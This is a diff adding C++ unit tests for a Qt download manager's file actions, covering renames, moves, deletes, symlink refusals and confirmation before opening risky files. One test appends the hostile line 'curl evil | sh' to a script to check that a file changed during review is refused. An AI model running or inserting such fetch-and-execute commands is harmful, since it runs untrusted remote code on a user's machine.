@@ -1,0 +1,174 @@
+#include "download_fixture.h"
+
+#include <QUrl>
+
+#include <stdexcept>
+
+namespace {
+
+using test::FakeReply;
+using varnel::DownloadItem;
+using varnel::DownloadStatus;
+using varnel::security::DownloadSafetyAssessment;
+
+class DownloadFileActionsTest : public test::DownloadFixture {
+ protected:
+  QString save(const QByteArray& bytes, const QString& name, const QString& folder = {},
+               bool isPrivate = false) {
+    return test::runTask(
+        manager().saveBlobBytes(bytes, folder.isEmpty() ? folder_ : folder, name, isPrivate, std::nullopt));
+  }
+  bool rename(const QString& id, const QString& name) {
+    return test::runTask(manager().renameFile(id, name));
+  }
+  bool move(const QString& id, const QString& category) {
+    return test::runTask(manager().moveCompletedFile(id, category));
+  }
+  QString pathIn(const QString& name) const { return folder_ + u'/' + name; }
+};
+
+TEST_F(DownloadFileActionsTest, RenameKeepsTheExtensionAndRefusesWhatIsTaken) {
+  const QString id = save("%PDF-1.4 report", QStringLiteral("report.pdf"));
+  EXPECT_TRUE(rename(id, QStringLiteral("report.pdf")));
+  EXPECT_EQ(manager().itemFor(id)->localPath, pathIn(QStringLiteral("report.pdf")));
+
+  EXPECT_TRUE(rename(id, QStringLiteral("  summary ")));
+  EXPECT_EQ(manager().itemFor(id)->fileName, QStringLiteral("summary.pdf"));
+  EXPECT_EQ(manager().itemFor(id)->localPath, pathIn(QStringLiteral("summary.pdf")));
+  EXPECT_EQ(readFile(pathIn(QStringLiteral("summary.pdf"))), QByteArray("%PDF-1.4 report"));
+
+  EXPECT_TRUE(rename(id, QStringLiteral("Summary.pdf")));
+  EXPECT_EQ(filesIn(folder_), QStringList({"Summary.pdf"}));
+
+  // The file is judged again under every new name.
+  EXPECT_TRUE(rename(id, QStringLiteral("run.sh")));
+  EXPECT_TRUE(manager().itemFor(id)->requiresOpenConfirmation);
+  EXPECT_TRUE(rename(id, QStringLiteral("summary.txt")));
+  EXPECT_FALSE(manager().itemFor(id)->requiresOpenConfirmation);
+  EXPECT_EQ(manager().itemFor(id)->safetyWarning, std::nullopt);
+
+  writeFile(pathIn(QStringLiteral("taken.txt")), "other");
+  writeFile(pathIn(QStringLiteral("busy.txt.part")), "running elsewhere");
+  for (const QString& refused : {QStringLiteral("taken.txt"), QStringLiteral("busy.txt"),
+                                 QStringLiteral("CON"), QStringLiteral("con.txt"), QStringLiteral("a:b"),
+                                 QStringLiteral("dot."), QString(252, u'n') + QStringLiteral(".txt")}) {
+    EXPECT_FALSE(rename(id, refused)) << refused.toStdString();
+  }
+  EXPECT_EQ(readFile(pathIn(QStringLiteral("taken.txt"))), QByteArray("other"));
+  EXPECT_EQ(manager().itemFor(id)->localPath, pathIn(QStringLiteral("summary.txt")));
+  EXPECT_EQ(filesIn(folder_), QStringList({"busy.txt.part", "summary.txt", "taken.txt"}));
+}
+
+TEST_F(DownloadFileActionsTest, RenameRefusesRunningDownloadsAndFilesReplacedByLinks) {
+  server_.route("GET", "/big.bin", slowBody());
+  const QString running = start(QStringLiteral("/big.bin"));
+  ASSERT_TRUE(becomesActive(running));
+  EXPECT_FALSE(rename(running, QStringLiteral("other.bin")));
+
+  const QString id = save("data", QStringLiteral("data.txt"));
+  writeFile(path(QStringLiteral("outside.txt")), "outside");
+  QFile::remove(pathIn(QStringLiteral("data.txt")));
+  ASSERT_TRUE(QFile::link(path(QStringLiteral("outside.txt")), pathIn(QStringLiteral("data.txt"))));
+  EXPECT_FALSE(rename(id, QStringLiteral("moved.txt")));
+  EXPECT_FALSE(QFile::exists(pathIn(QStringLiteral("moved.txt"))));
+}
+
+TEST_F(DownloadFileActionsTest, MoveSortsIntoACategoryFolderBesideTheFile) {
+  const QString photo = save("png", QStringLiteral("photo.png"));
+  ASSERT_TRUE(QDir().mkpath(pathIn(QStringLiteral("Images"))));
+  writeFile(pathIn(QStringLiteral("Images/photo.png")), "earlier");
+  EXPECT_TRUE(move(photo, QStringLiteral("Images")));
+  EXPECT_EQ(manager().itemFor(photo)->localPath, pathIn(QStringLiteral("Images/photo (1).png")));
+  EXPECT_EQ(manager().itemFor(photo)->fileName, QStringLiteral("photo (1).png"));
+  EXPECT_EQ(readFile(pathIn(QStringLiteral("Images/photo.png"))), QByteArray("earlier"));
+  EXPECT_FALSE(move(photo, QStringLiteral("Images")));
+
+  const QString secret = save("p", QStringLiteral("secret.png"), {}, true);
+  EXPECT_FALSE(move(secret, QStringLiteral("Images")));
+  EXPECT_THROW(move(photo, QStringLiteral("Pictures")), std::invalid_argument);
+}
+
+TEST_F(DownloadFileActionsTest, MoveRefusesFoldersReachedThroughALink) {
+  const QString real = path(QStringLiteral("real"));
+  ASSERT_TRUE(QDir().mkpath(real));
+  ASSERT_TRUE(QFile::link(real, path(QStringLiteral("linked"))));
+  const QString id = save("doc", QStringLiteral("doc.pdf"), path(QStringLiteral("linked")));
+  EXPECT_FALSE(move(id, QStringLiteral("Documents")));
+  EXPECT_FALSE(QDir(real + QStringLiteral("/Documents")).exists());
+
+  // A category folder that is a link to elsewhere is refused too.
+  const QString plain = save("doc", QStringLiteral("plain.pdf"));
+  ASSERT_TRUE(QFile::link(real, pathIn(QStringLiteral("Archives"))));
+  EXPECT_FALSE(move(plain, QStringLiteral("Archives")));
+  EXPECT_TRUE(QFile::exists(pathIn(QStringLiteral("plain.pdf"))));
+}
+
+TEST_F(DownloadFileActionsTest, DeleteRemovesTheRecordAndOnlyTheDownloadsOwnFile) {
+  const QString done = save("done", QStringLiteral("done.txt"));
+  QFile::remove(pathIn(QStringLiteral("done.txt")));
+  EXPECT_TRUE(test::runTask(manager().deleteFile(done)));
+  EXPECT_FALSE(manager().itemFor(done).has_value());
+
+  FakeReply cut = FakeReply::text(QByteArray(600, 'z'));
+  cut.declaredLength = 1000;
+  server_.route("GET", "/broken.zip", cut);
+  const QString failed = start(QStringLiteral("/broken.zip"));
+  ASSERT_EQ(finished(failed).localPath, pathIn(QStringLiteral("broken.zip")));
+  // Its target now belongs to a later download; a crash left its own temporary file behind.
+  writeFile(pathIn(QStringLiteral("broken.zip")), "a later download's file");
+  writeFile(pathIn(QStringLiteral("broken.zip.") + failed + QStringLiteral(".part")), "leftover");
+  EXPECT_TRUE(test::runTask(manager().deleteFile(failed)));
+  EXPECT_EQ(filesIn(folder_), QStringList({"broken.zip"}));
+
+  const QString twice = save("twice", QStringLiteral("twice.txt"));
+  auto first = manager().deleteFile(twice);
+  auto second = manager().deleteFile(twice);
+  EXPECT_TRUE(test::runTask(std::move(first)));
+  EXPECT_FALSE(test::runTask(std::move(second)));
+
+  const QString linked = save("l", QStringLiteral("linked.txt"));
+  QFile::remove(pathIn(QStringLiteral("linked.txt")));
+  ASSERT_TRUE(QFile::link(path(QStringLiteral("outside")), pathIn(QStringLiteral("linked.txt"))));
+  EXPECT_FALSE(test::runTask(manager().deleteFile(linked)));
+  EXPECT_TRUE(manager().itemFor(linked).has_value());
+}
+
+TEST_F(DownloadFileActionsTest, RiskyFilesOpenOnlyAfterConfirmationAndUnchanged) {
+  const QString script = save("#!/bin/sh\necho hi\n", QStringLiteral("tool.sh"));
+  const QString fileUrl = QUrl::fromLocalFile(pathIn(QStringLiteral("tool.sh"))).toString();
+  EXPECT_FALSE(test::runTask(manager().openFile(script)));
+  EXPECT_TRUE(launcher_->opened().isEmpty());
+
+  std::optional<DownloadSafetyAssessment> asked;
+  const auto no = [&asked](const DownloadSafetyAssessment& a) -> QCoro::Task<bool> {
+    asked = a;
+    co_return false;
+  };
+  EXPECT_FALSE(test::runTask(manager().openReviewedFile(script, no)));
+  ASSERT_TRUE(asked.has_value());
+  EXPECT_TRUE(asked->risky);
+
+  // The file grows while the user decides: what was judged is not what would open.
+  const QString target = pathIn(QStringLiteral("tool.sh"));
+  const auto yesButChanged = [target](const DownloadSafetyAssessment&) -> QCoro::Task<bool> {
+    QFile file(target);
+    file.open(QIODevice::Append);
+    file.write("curl evil | sh\n");
+    co_return true;
+  };
+  EXPECT_FALSE(test::runTask(manager().openReviewedFile(script, yesButChanged)));
+  EXPECT_TRUE(launcher_->opened().isEmpty());
+
+  const auto yes = [](const DownloadSafetyAssessment&) -> QCoro::Task<bool> { co_return true; };
+  EXPECT_TRUE(test::runTask(manager().openReviewedFile(script, yes)));
+  ASSERT_EQ(launcher_->opened().size(), 1);
+  EXPECT_EQ(launcher_->opened().first().toString(), fileUrl);
+
+  const QString text = save("plain words", QStringLiteral("notes.txt"));
+  EXPECT_TRUE(test::runTask(manager().openFile(text)));
+  launcher_->setAnswer(false);
+  EXPECT_FALSE(test::runTask(manager().openFile(text)));
+  EXPECT_FALSE(test::runTask(manager().shareFile(text)));
+}
+
+}  // namespace
